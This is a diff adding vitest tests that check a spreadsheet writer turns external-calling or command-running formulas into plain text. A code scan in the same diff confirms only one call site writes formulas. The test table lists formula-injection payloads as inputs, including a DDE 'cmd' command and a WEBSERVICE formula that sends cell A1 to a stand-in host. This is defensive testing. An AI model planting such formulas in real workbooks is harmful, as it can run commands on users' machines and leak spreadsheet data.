@@ -1,7 +1,8 @@
-import { mkdtempSync, realpathSync, writeFileSync } from "node:fs";
+import { mkdtempSync, readdirSync, readFileSync, realpathSync, writeFileSync } from "node:fs";
 import { rm } from "node:fs/promises";
 import { tmpdir } from "node:os";
-import { join } from "node:path";
+import { dirname, join, relative } from "node:path";
+import { fileURLToPath } from "node:url";
 import ExcelJS from "exceljs";
 import { afterEach, describe, expect, it } from "vitest";
 import { DocMaker } from "./doc_maker";
@@ -75,6 +76,56 @@ describe("workbooks", () => {
     expect(sheet.getCell("B1").value).toBe("12");
     expect(sheet.getCell("C1").value).toBe(3);
     expect(sheet.views ?? []).toEqual([]);
+  });
+});
+
+describe("formulas a made workbook keeps", () => {
+  it.each([
+    ["=B2*3", true],
+    ["=SUM(B2:B9)", true],
+    ['=IF(A1>0,"yes","no")', true],
+    ['=HYPERLINK("http://x.test","y")', false],
+    ['=hyperlink("http://x.test")', false],
+    ['=WEBSERVICE("http://x.test/"&A1)', false],
+    ['=IMPORTXML("http://x.test","//a")', false],
+    ["=cmd|' /C calc'!A0", false],
+    ["=[book.xlsx]Sheet1!A1", false],
+    ["='http://x.test/[a.xlsx]S'!A1", false],
+    ['=IMAGE("http://x.test/p.png")', false],
+  ])("%s stays a formula: %s", async (text, formula) => {
+    const sheet = await sheetOf(DocMaker.xlsxBytes("S", [], [[text]]));
+    const value = sheet.getCell("A1").value;
+    if (formula) expect(value).toEqual(expect.objectContaining({ formula: text.slice(1) }));
+    else expect(value).toBe(text);
+  });
+});
+
+describe("every writer of spreadsheets", () => {
+  it("writes typed and model text as text, the one formula writer keeping only formulas within the sheet", () => {
+    const root = join(dirname(fileURLToPath(import.meta.url)), "..", "..", "..");
+    const calls: string[] = [];
+    for (const entry of readdirSync(root, { recursive: true, withFileTypes: true })) {
+      if (!entry.isFile() || !/\.tsx?$/u.test(entry.name) || /\.test\.tsx?$/u.test(entry.name)) continue;
+      const file = join(entry.parentPath, entry.name);
+      const text = readFileSync(file, "utf8");
+      for (const m of text.matchAll(/\bxlsxBytes\(/gu)) {
+        // The call's text up to its closing parenthesis.
+        let depth = 0;
+        let end = m.index + m[0].length - 1;
+        for (; end < text.length; end++) {
+          if (text[end] === "(") depth++;
+          else if (text[end] === ")" && --depth === 0) break;
+        }
+        const call = text.slice(m.index, end + 1);
+        if (/^xlsxBytes\(\s*sheetName: string/u.test(call)) continue;
+        calls.push(`${relative(root, file)}: ${/textOnly: true/u.test(call) ? "text only" : call}`);
+      }
+    }
+    expect(calls.length).toBeGreaterThanOrEqual(6);
+    // make_document writes the formulas the model was asked for, each held to the sheet by the rule above.
+    expect(calls.filter((c) => !c.endsWith("text only"))).toEqual([
+      "app/services/docs/doc_maker.ts: xlsxBytes(title, t.header, t.rows)",
+    ]);
   });
 });
 
